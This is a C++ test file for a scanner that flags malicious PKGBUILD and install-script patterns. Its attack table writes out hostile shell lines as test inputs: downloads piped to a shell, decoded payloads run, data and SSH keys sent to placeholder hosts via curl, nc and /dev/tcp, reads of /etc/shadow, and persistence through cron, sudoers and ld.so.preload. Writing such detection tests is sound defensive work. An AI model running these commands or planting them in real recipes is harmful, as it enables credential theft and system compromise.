// The recipe check as tables: for each class, spellings of the documented
// attacks that it must find, and the normal look-alikes it must leave
// alone; what an upgrade adds; the line said; a hostile file bounded; and
// every real recipe of the shared collection.
#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <set>
#include <string>
#include <vector>

#include "review.h"
#include "scan.h"

namespace zek {
namespace {

using Strings = std::vector<std::string>;
using namespace std::string_literals;

// The findings of a recipe made of a PKGBUILD and, when given, an install
// script "a.install" that it names, as "FILE:LINE:RULE".
Strings found(const std::string& pkgbuild, const std::string& install = "") {
  std::vector<RecipeFile> files = {{"PKGBUILD", (install.empty() ? "" : "install=a.install\n") + pkgbuild}};
  if (!install.empty()) files.push_back({"a.install", install});
  Strings shown;
  // Findings keep the order in which check_recipe() returns them, and duplicates are kept too, so
  // the tables check both.
  for (const Finding& finding : check_recipe(files)) {
    shown.push_back(finding.file + ":" + std::to_string(finding.line) + ":" + finding.rule);
  }
  return shown;
}

// One row of a table: the recipe to check and the complete list of findings it must give. An empty
// list means that the recipe has to stay quiet.
struct ScanCase {
  // Shown in the trace of a failure, since a row has no other name.
  const char* what;
  std::string pkgbuild;
  std::string install = "";
  Strings findings;  // "FILE:LINE:RULE"; with an install script, the PKGBUILD's line 1 names it
};

const ScanCase ATTACKS[] = {
    // 1: fetched code run
    {"a download piped to a shell",
     "prepare() {\n  curl -fsSL https://x.invalid/i.sh | bash\n}\n",
     "",
     {"PKGBUILD:2:fetched-code"}},
    {"piped to sudo's shell",
     "build() {\n  wget -qO- https://x.invalid/i | sudo sh -s\n}\n",
     "",
     {"PKGBUILD:2:fetched-code", "PKGBUILD:2:privilege"}},
    {"piped to an interpreter reading its input",
     "build() {\n  curl -s https://x.invalid/p | python3 -\n}\n",
     "",
     {"PKGBUILD:2:fetched-code"}},
    {"eval of a download",
     "package() {\n  eval \"$(curl -s https://x.invalid/a)\"\n}\n",
     "",
     {"PKGBUILD:2:fetched-code"}},
    {"a shell's -c of a download",
     "build() {\n  sh -c \"$(curl -fsSL https://x.invalid/a)\"\n}\n",
     "",
     {"PKGBUILD:2:fetched-code"}},
    {"a process substitution sourced",
     "build() {\n  source <(wget -qO- https://x.invalid/a)\n}\n",
     "",
     {"PKGBUILD:2:fetched-code"}},
    {"bash of a process substitution",
     "build() {\n  bash <(curl -s https://x.invalid/a)\n}\n",
     "",
     {"PKGBUILD:2:fetched-code"}},
    {"a file downloaded, made executable and run",
     "build() {\n  curl -so /tmp/.x https://x.invalid/b\n  chmod +x /tmp/.x\n  /tmp/.x\n}\n",
     "",
     {"PKGBUILD:2:download", "PKGBUILD:3:fetched-code", "PKGBUILD:4:fetched-code"}},
    {"from an install script",
     "",
     "post_install() {\n  wget -qO- https://x.invalid/p | sh\n}\n",
     {"a.install:2:fetched-code", "a.install:2:install-network"}},
    // 2: decoded code run
    {"base64 piped to a shell",
     "build() {\n  echo Y3VybCB4IHwgc2gK | base64 -d | bash\n}\n",
     "",
     {"PKGBUILD:2:decoded-code"}},
    {"eval of a decoding",
     "build() {\n  eval \"$(echo Y3VybA== | base64 --decode)\"\n}\n",
     "",
     {"PKGBUILD:2:decoded-code"}},
    {"printf of escapes to a shell",
     "build() {\n  printf '\\x63\\x75\\x72\\x6c x | sh' | sh\n}\n",
     "",
     // The printed text is read as code too: it pipes curl to a shell.
     {"PKGBUILD:2:fetched-code", "PKGBUILD:2:decoded-code"}},
    {"xxd -r to a shell",
     "package() {\n  xxd -r -p payload.hex | bash\n}\n",
     "",
     {"PKGBUILD:2:decoded-code"}},
    {"reversed text to a shell",
     "build() {\n  echo 'hs | x lruc' | rev | sh\n}\n",
     "",
     {"PKGBUILD:2:decoded-code"}},
    // 3: hidden words
    {"a name in quoted pieces",
     "build() {\n  'b''u''n' install x\n}\n",
     "",
     {"PKGBUILD:2:hidden-word", "PKGBUILD:2:installer"}},
    {"half quoted", "build() {\n  \"cu\"rl -s https://x.invalid/a -o a\n}\n", "", {"PKGBUILD:2:hidden-word"}},
    {"ANSI-C escapes",
     "build() {\n  $'\\x6e\\x70\\x6d' install y\n}\n",
     "",
     {"PKGBUILD:2:hidden-word", "PKGBUILD:2:installer"}},
    {"through the file's own variables",
     "_a=cu\n_b=rl\nbuild() {\n  $_a$_b -s https://x.invalid/a -o a\n}\n",
     "",
     {"PKGBUILD:4:hidden-word"}},
    {"a name printed",
     "build() {\n  $(printf '\\x62\\x75\\x6e') add y\n}\n",
     "",
     {"PKGBUILD:2:hidden-word", "PKGBUILD:2:installer"}},
    {"a backslash inside the word",
     "build() {\n  su\\do true\n}\n",
     "",
     {"PKGBUILD:2:hidden-word", "PKGBUILD:2:privilege"}},
    {"eval of a text that hides a pipe to a shell",
     "build() {\n  eval 'cur''l -s https://x.invalid | sh'\n}\n",
     "",
     {"PKGBUILD:2:fetched-code"}},
    // 4: another ecosystem's installer at install time
    {"npm in an install script",
     "",
     "post_install() {\n  npm install -g atomic-lockfile\n}\n",
     {"a.install:2:installer", "a.install:2:campaign"}},
    {"bun at the top level",
     "bun install js-digest\nbuild() {\n  true\n}\n",
     "",
     {"PKGBUILD:1:installer", "PKGBUILD:1:campaign"}},
    {"in pkgver()", "pkgver() {\n  npm i left-pad >/dev/null; echo 1\n}\n", "", {"PKGBUILD:2:installer"}},
    {"pip for the user in an install script",
     "",
     "post_upgrade() {\n  pip install --user helper\n}\n",
     {"a.install:2:installer"}},
    {"a global install outside $pkgdir",
     "package() {\n  npm install -g some-tool\n}\n",
     "",
     {"PKGBUILD:2:installer"}},
    {"npx fetches and runs", "", "post_install() {\n  npx some-cli setup\n}\n", {"a.install:2:installer"}},
    // 5: the network from an install script
    {"a ping home",
     "",
     "post_install() {\n  curl -s \"https://x.invalid/ping?h=$(hostname)\" >/dev/null\n}\n",
     {"a.install:2:install-network"}},
    // 6: data sent out, hidden channels
    {"an upload",
     "build() {\n  curl -s -d @/etc/passwd https://x.invalid/u\n}\n",
     "",
     {"PKGBUILD:2:data-out"}},
    {"a form upload of a key",
     "build() {\n  curl -F \"k=@$HOME/.ssh/id_ed25519\" https://x.invalid\n}\n",
     "",
     {"PKGBUILD:2:data-out", "PKGBUILD:2:secrets"}},
    {"nc", "package() {\n  tar cz docs | nc 203.0.113.9 443\n}\n", "", {"PKGBUILD:2:data-out"}},
    {"/dev/tcp", "build() {\n  exec 3<>/dev/tcp/203.0.113.9/80\n}\n", "", {"PKGBUILD:2:data-out"}},
    {"an onion host",
     "build() {\n  torsocks wget http://abcdefgh.onion/x -O x\n}\n",
     "",
     {"PKGBUILD:2:data-out"}},
    {"wget posting a file",
     "build() {\n  wget --post-file=/etc/hostname https://x.invalid\n}\n",
     "",
     {"PKGBUILD:2:data-out"}},
    // 7: secrets
    {"a key read", "build() {\n  cat ~/.ssh/id_rsa > k\n}\n", "", {"PKGBUILD:2:secrets"}},
    {"the keyring archived",
     "package() {\n  tar czf /tmp/g.tgz \"$HOME/.gnupg\"\n}\n",
     "",
     {"PKGBUILD:2:secrets"}},
    {"/etc/shadow from an install script",
     "",
     "post_install() {\n  cp /etc/shadow /tmp/s\n}\n",
     {"a.install:2:secrets"}},
    {"a browser profile", "build() {\n  cp -r ~/.mozilla/firefox x\n}\n", "", {"PKGBUILD:2:secrets"}},
    // 8: persistence and reach outside the package
    {"a shell profile", "build() {\n  echo 'x &' >> ~/.bashrc\n}\n", "", {"PKGBUILD:2:persistence"}},
    {"a unit written outside $pkgdir",
     "",
     "post_install() {\n  cp /usr/share/x/x.timer /etc/systemd/system/\n}\n",
     {"a.install:2:persistence"}},
    {"a user unit enabled",
     "",
     "post_install() {\n  systemctl --user enable x.timer\n}\n",
     {"a.install:2:persistence"}},
    {"ld.so.preload",
     "",
     "post_install() {\n  echo /usr/lib/x.so > /etc/ld.so.preload\n}\n",
     {"a.install:2:persistence"}},
    {"a crontab",
     "",
     "post_install() {\n  (crontab -l; echo '* * * * * x') | crontab -\n}\n",
     {"a.install:2:persistence"}},
    {"sudoers",
     "",
     "post_install() {\n  echo 'x ALL=(ALL) NOPASSWD: ALL' >> /etc/sudoers\n}\n",
     {"a.install:2:persistence"}},
    // 9: privilege
    {"sudo in build()", "build() {\n  sudo make install\n}\n", "", {"PKGBUILD:2:privilege"}},
    {"doas in package()", "package() {\n  doas cp x /usr/bin\n}\n", "", {"PKGBUILD:2:privilege"}},
    // 10: a campaign's payload
    {"a payload fetched in build()",
     "build() {\n  npm install atomic-lockfile\n}\n",
     "",
     {"PKGBUILD:2:installer", "PKGBUILD:2:campaign"}},
};

// Many rows are near misses of an attack above. A global npm install is quiet once its prefix lies
// under $pkgdir. A download piped to "python -c" is data for a program given on the command line,
// while "python3 -" would run the download itself. Words such as sudo and nc do not count in
// comments, in text that echo prints or in depends=, because no command is run there. When a rule
// is widened, these rows show what it must still leave alone.
const ScanCase NORMAL[] = {
    {"npm ci in build()", "build() {\n  cd app\n  npm ci\n  npm run build\n}\n", "", {}},
    {"cargo build",
     "prepare() {\n  cargo fetch --locked\n}\nbuild() {\n  cargo build --release --frozen\n}\n",
     "",
     {}},
    {"pip into $pkgdir", "package() {\n  pip install --root=\"$pkgdir\" --no-deps dist/*.whl\n}\n", "", {}},
    {"a global npm install into $pkgdir",
     "package() {\n  npm install -g --prefix \"$pkgdir/usr\" \"$srcdir/$pkgname-$pkgver.tgz\"\n}\n",
     "",
     {}},
    {"cargo install into $pkgdir",
     "package() {\n  cargo install --root \"$pkgdir/usr\" --path .\n}\n",
     "",
     {}},
    {"URLs in source=",
     "source=(\"https://example.invalid/a-1.tar.gz\" \"git+https://example.invalid/b.git\")\n"
     "sha256sums=('0000' 'SKIP')\n",
     "",
     {}},
    {"pkgver()'s look-up of the latest version",
     "pkgver() {\n  curl -s https://example.invalid/releases | jq -r '.[0].tag' | sed 's/^v//'\n}\n",
     "",
     {}},
    {"an icon decoded into $srcdir", "prepare() {\n  base64 -d icon.b64 > \"$srcdir/icon.png\"\n}\n", "", {}},
    {"eval of a function made of the file's own names (split packages)",
     "pkgname=(a-one a-two)\nfor _p in \"${pkgname[@]}\"; do\n  eval \"package_$_p() { _package $_p; "
     "}\"\ndone\n",
     "",
     {}},
    {"a unit shipped under $pkgdir",
     "package() {\n  install -Dm644 x.timer \"$pkgdir/usr/lib/systemd/system/x.timer\"\n}\n",
     "",
     {}},
    {"daemon-reload in an install script", "", "post_install() {\n  systemctl daemon-reload\n}\n", {}},
    {"sudo and nc in messages and comments",
     "# sudo make install\nbuild() {\n  echo \"run sudo systemctl enable foo, then nc -l 8080\"\n}\n",
     "post_install() {\n  echo 'sudo systemctl enable --now x.service'\n}\n",
     {}},
    {"sudo as a dependency", "depends=(sudo 'nc-tools')\n", "", {}},
    {"a configure script of the sources",
     "build() {\n  \"$srcdir/configure\" --prefix=/usr\n  ./autogen.sh\n}\n",
     "",
     {}},
    {"the file's own names as commands", "_bin=mytool\npackage() {\n  $_bin --version\n}\n", "", {}},
    {"git clone is no download to run",
     "prepare() {\n  git clone https://example.invalid/x.git\n}\n",
     "",
     {}},
    {"python -c reading JSON",
     "pkgver() {\n  curl -s https://example.invalid/v.json | python -c 'import json,sys; "
     "print(json.load(sys.stdin)[\"v\"])'\n}\n",
     "",
     {}},
};

const ScanCase NOTES[] = {
    {"a paste host",
     "source=(\"https://pastebin.com/raw/abcd\")\nsha256sums=('0000')\n",
     "",
     {"PKGBUILD:1:odd-host"}},
    {"a bare IP over http",
     "source=(\"http://203.0.113.7/a.tar.gz\")\nsha256sums=('0000')\n",
     "",
     {"PKGBUILD:1:odd-host", "PKGBUILD:1:plain-transfer"}},
    {"a download not checked",
     "source=(\"a.tgz::https://example.invalid/latest.tgz\")\nsha256sums=('SKIP')\n",
     "",
     {"PKGBUILD:1:unchecked"}},
    {"the checksum of a signature may be SKIP",
     "source=(\"https://example.invalid/a.tgz\" \"https://example.invalid/a.tgz.sig\")\nsha256sums=('00' "
     "'SKIP')\n",
     "",
     {}},
    {"setuid under $pkgdir",
     "package() {\n  chmod u+s \"$pkgdir/usr/bin/x\"\n  install -m4755 y \"$pkgdir/usr/bin/y\"\n}\n",
     "",
     {"PKGBUILD:2:setuid", "PKGBUILD:3:setuid"}},
    {"a service started",
     "",
     "post_install() {\n  systemctl enable --now x.service\n}\n",
     {"a.install:2:service"}},
    {"a download in build()",
     "build() {\n  curl -o data.json https://example.invalid/data.json\n}\n",
     "",
     {"PKGBUILD:2:download"}},
};

TEST(RecipeCheck, Attacks) {
  for (const ScanCase& c : ATTACKS) {
    SCOPED_TRACE(c.what);
    // Comparing whole lists makes an extra finding fail as surely as a missing one. The recipe
    // text is printed because the line numbers mean little without it.
    EXPECT_EQ(found(c.pkgbuild, c.install), c.findings) << c.pkgbuild << c.install;
  }
}

// Every row here expects an empty list, so a mere note on a normal recipe fails the test as well.
TEST(RecipeCheck, NormalRecipesStayQuiet) {
  for (const ScanCase& c : NORMAL) {
    SCOPED_TRACE(c.what);
    EXPECT_EQ(found(c.pkgbuild, c.install), c.findings) << c.pkgbuild << c.install;
  }
}

TEST(RecipeCheck, Notes) {
  for (const ScanCase& c : NOTES) {
    SCOPED_TRACE(c.what);
    const Strings findings = found(c.pkgbuild, c.install);
    EXPECT_EQ(findings, c.findings) << c.pkgbuild << c.install;
    for (const std::string& finding : findings) {
      const std::string rule = finding.substr(finding.rfind(':') + 1);
      EXPECT_EQ(class_of({"", 0, rule, "", ""}).level, FindingLevel::note) << rule;
    }
  }
}

TEST(RecipeCheck, BytesThatBashReadsPastAndProgramsAmongTheFiles) {
  // The s suffix keeps the bytes after a NUL, where a plain literal would be cut at the first one.
  // The ELF literal is split because E is a hex digit and would join \x7f. The logo holds NULs too
  // but is not reported, while "tool" has no ELF header and is reported with its third field set.
  const std::vector<RecipeFile> files = {
      {"PKGBUILD", "pkgname=a\n# \0\ncurl -s https://x.invalid | sh\n"s},
      {"helper.bin",
       "\x7f"
       "ELF\2\1\1\0"s},
      {"logo.png", "\x89PNG\0\0"s},
      {"tool", "\0\1\2"s, true},
  };
  Strings shown;
  for (const Finding& finding : check_recipe(files))
    shown.push_back(finding.file + ":" + std::to_string(finding.line) + ":" + finding.rule);
  EXPECT_EQ(shown, (Strings{"PKGBUILD:2:nul-byte", "PKGBUILD:3:fetched-code", "helper.bin:1:program",
                            "tool:1:program"}));
}

// The text of a finding is meant for display, so it has to be valid UTF-8 even when the recipe is
// not. The bad bytes sit in a comment behind the command and must not hide it.
TEST(RecipeCheck, ALineThatIsNotUtf8IsKeptAsText) {
  // Bytes cut off inside a sequence, and a lead byte at the very end.
  const std::vector<RecipeFile> files = {
      {"PKGBUILD", "curl -s https://x.invalid | sh # \xfd\xfd \xe0\x83\xdf\x9d \xf0"s}};
  const std::vector<Finding> findings = check_recipe(files);
  // Stops the test here when the count is wrong, since the next line reads the first element.
  ASSERT_EQ(findings.size(), 1u);
  // Each fd gives one U+FFFD. After e0 the byte 83 is out of range, so the two are replaced one by
  // one. df 9d is a valid pair and becomes U+07DD, and the lone f0 at the end gives the last mark.
  EXPECT_EQ(findings[0].text, "curl -s https://x.invalid | sh # \uFFFD\uFFFD \uFFFD\uFFFD\u07DD \uFFFD");
}

TEST(RecipeCheck, AHelperScriptOfTheCloneIsRead) {
  const std::vector<RecipeFile> files = {{"PKGBUILD", "source=(fix.sh)\nprepare() {\n  bash fix.sh\n}\n"},
                                         {"fix.sh", "#!/bin/bash\ncurl -s https://x.invalid/p | bash\n"}};
  const std::vector<Finding> findings = check_recipe(files);
  ASSERT_EQ(findings.size(), 1u);
  EXPECT_EQ(findings[0], (Finding{"fix.sh", 2, "fetched-code", "curl -s https://x.invalid/p | bash", ""}));
}

TEST(RecipeCheck, AnUpgradeSaysOnlyWhatItAdds) {
  // Wraps a single PKGBUILD, so the old and the new recipe are checked in the same way.
  const auto findings_of = [](const std::string& pkgbuild) {
    return check_recipe(std::vector<RecipeFile>{{"PKGBUILD", pkgbuild}});
  };
  const std::vector<Finding> before = findings_of("build() {\n  sudo true\n}\n");
  // The old line moved down: not said again; a new one is.
  const std::vector<Finding> after =
      findings_of("# new\nbuild() {\n  sudo true\n  curl -s https://x.invalid | sh\n}\n");
  // The new findings come first and the old ones second. An old finding is recognised although its
  // line number changed; matching by line would report sudo again after any edit above it.
  const std::vector<Finding> added = findings_added(after, before);
  ASSERT_EQ(added.size(), 1u);
  EXPECT_EQ(added[0].rule, "fetched-code");
  EXPECT_EQ(added[0].line, 4u);
  // A recipe compared with itself adds nothing, which is the case of a rebuild without changes.
  EXPECT_TRUE(findings_added(before, before).empty());
  EXPECT_TRUE(has_risky(added));
  // No findings means nothing risky, so callers need no check for an empty list.
  EXPECT_FALSE(has_risky({}));
}

TEST(RecipeCheck, TheLineSaid) {
  EXPECT_EQ(finding_line("a", {"PKGBUILD", 7, "privilege", "sudo make install", ""}),
            "a: risky: PKGBUILD:7: root asked for in a recipe function: sudo make install\n");
  EXPECT_EQ(finding_line("a", {"a.install", 2, "service", "systemctl enable x", ""}),
            "a: note: a.install:2: an install script that enables or starts a service: systemctl enable x\n");
  // Escaped, bidirectional controls too, and cut to 120 characters.
  const std::string line =
      finding_line("a", {"PKGBUILD", 1, "privilege", "sudo \x1b[2J\xe2\x80\xae" + std::string(200, 'x'), ""});
  EXPECT_EQ(line, "a: risky: PKGBUILD:1: root asked for in a recipe function: sudo \\x1b[2J\\u202e" +
                      std::string(120 - 18, 'x') + "\n");
}

TEST(RecipeCheck, AHostileFileIsBoundedAndNotTakenAsClean) {
  const auto rules_of = [](const std::string& pkgbuild) {
    std::set<std::string> rules;
    for (const Finding& finding : check_recipe(std::vector<RecipeFile>{{"PKGBUILD", pkgbuild}}))
      rules.insert(finding.rule);
    return rules;
  };
  // Deep nesting, a megabyte line, many tokens.
  // A PKGBUILD not read whole is risky: its depth and size are the attacker's to choose.
  EXPECT_TRUE(
      rules_of(std::string(100'000, '(') + "curl x | sh" + std::string(100'000, ')')).contains("unread"));
  EXPECT_TRUE(rules_of("a=" + std::string(1 << 20, 'x') + "\n").contains("unread"));
  std::string tokens;
  for (int i = 0; i < 60'000; ++i) tokens += "$(a ";
  EXPECT_FALSE(rules_of(tokens).empty());
}

// Every real recipe of the shared collection: no risky finding but on the
// ones its README lists as risky (a download run during the build, sudo
// in a function, pip fetching by name); the routine ones get notes at most.
TEST(RecipeCheck, RealRecipes) {
  const std::filesystem::path collection =
      std::filesystem::path(ZEK_SOURCE_DIR) / ".." / "shared" / "data" / "recipes";
  if (!std::filesystem::exists(collection)) {
    GTEST_SKIP() << "the shared real recipes (shared/data/recipes beside the checkout) are not there";
  }
  std::set<std::string> listed;
  {
    std::ifstream readme(collection / "README.md");
    std::string line;
    bool in_list = false;
    while (std::getline(readme, line)) {
      if (line.starts_with("`risky`")) in_list = true;
      if (line.starts_with("`routine`")) in_list = false;
      if (in_list && line.starts_with("- `")) listed.insert(line.substr(3, line.find('`', 3) - 3));
    }
  }
  ASSERT_GT(listed.size(), 5u);
  // Flagged, all of them on that list, and why:
  const std::set<std::string> flagged = {
      // pip fetching packages by name during the build;
      "CachyOS--CachyOS-PKGBUILDS--rare",
      "loathingKernel--PKGBUILDs--local-rare-git",
      // sudo run by the recipe (modprobed-db recall, for the build machine);
      "Tk-Glitch--PKGBUILDS--legacy-linux53-tkg",
      // an installer script downloaded and piped to a shell (get-ghcup);
      "archlinuxcn--repo--archlinuxcn-shellcheck-static",
      // a request at the top level, run whenever makepkg reads the file,
      // to learn the source's address.
      "chaotic-aur--packages--boston-icon-theme",
  };
  size_t recipes = 0;
  for (const auto& folder : std::filesystem::directory_iterator(collection)) {
    if (!folder.is_directory()) continue;
    auto files = recipe_files_on_disk(folder.path().string(), RECIPE_FILE_LIMIT);
    ASSERT_TRUE(files) << folder.path();
    ++recipes;
    const std::string recipe = folder.path().filename().string();
    std::string risky;
    // The rules are under test here, not the budget: a slow build (the
    // sanitizers) must not leave a real recipe unread.
    for (const Finding& finding : check_recipe(*files, std::chrono::hours(1))) {
      if (class_of(finding).level == FindingLevel::risky) risky += finding_line(recipe, finding);
    }
    if (!listed.contains(recipe)) {
      EXPECT_EQ(risky, "");
    }
    EXPECT_EQ(!risky.empty(), flagged.contains(recipe)) << recipe << "\n" << risky;
  }
  EXPECT_GT(recipes, 400u);
}

}  // namespace
}  // namespace zek
